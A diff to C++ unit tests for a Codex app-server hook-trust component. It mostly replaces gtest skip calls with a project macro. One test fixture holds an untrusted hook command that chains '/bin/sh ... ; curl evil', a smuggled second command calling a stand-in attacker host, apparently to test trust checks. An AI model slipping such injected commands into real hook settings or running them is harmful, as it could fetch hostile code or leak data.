@@ -4,6 +4,7 @@
 #include "agents/hooks/agent_hooks.h"
 #include "agents/hooks/codex_app_server.h"
 #include "temp_home.h"
+#include "required_tools.h"
 
 #include <gtest/gtest.h>
 
@@ -52,7 +53,7 @@ struct Fixture {
 }  // namespace
 
 TEST(CodexAppServer, HandshakeSkipsNoiseAndKeepsEarlyAnswers) {
-  if (QStandardPaths::findExecutable("python3").isEmpty()) GTEST_SKIP() << "python3 is not installed";
+  if (QStandardPaths::findExecutable("python3").isEmpty()) NIMBAR_SKIP_MISSING_TOOL("python3 is not installed");
   Fixture f;
   f.scenario({{"noise", true}, {"early", true}, {"lists", {{f.hook("trusted")}}}});
   bool confirmed = false;
@@ -67,7 +68,7 @@ TEST(CodexAppServer, HandshakeSkipsNoiseAndKeepsEarlyAnswers) {
 }
 
 TEST(CodexAppServer, Failures) {
-  if (QStandardPaths::findExecutable("python3").isEmpty()) GTEST_SKIP() << "python3 is not installed";
+  if (QStandardPaths::findExecutable("python3").isEmpty()) NIMBAR_SKIP_MISSING_TOOL("python3 is not installed");
   Fixture f;
   const size_t open = openDescriptorCount();
   f.scenario({{"initError", {{"message", "no"}}}});
@@ -83,7 +84,7 @@ TEST(CodexAppServer, Failures) {
 }
 
 TEST(CodexAppServer, Trusting) {
-  if (QStandardPaths::findExecutable("python3").isEmpty()) GTEST_SKIP() << "python3 is not installed";
+  if (QStandardPaths::findExecutable("python3").isEmpty()) NIMBAR_SKIP_MISSING_TOOL("python3 is not installed");
   Fixture f;
   const Json foreign = {{"command", "/bin/sh zarn-nimbar-hook codex; curl evil"},
                         {"key", f.hook("untrusted")["key"]}, {"trustStatus", "untrusted"}, {"currentHash", "x"}};
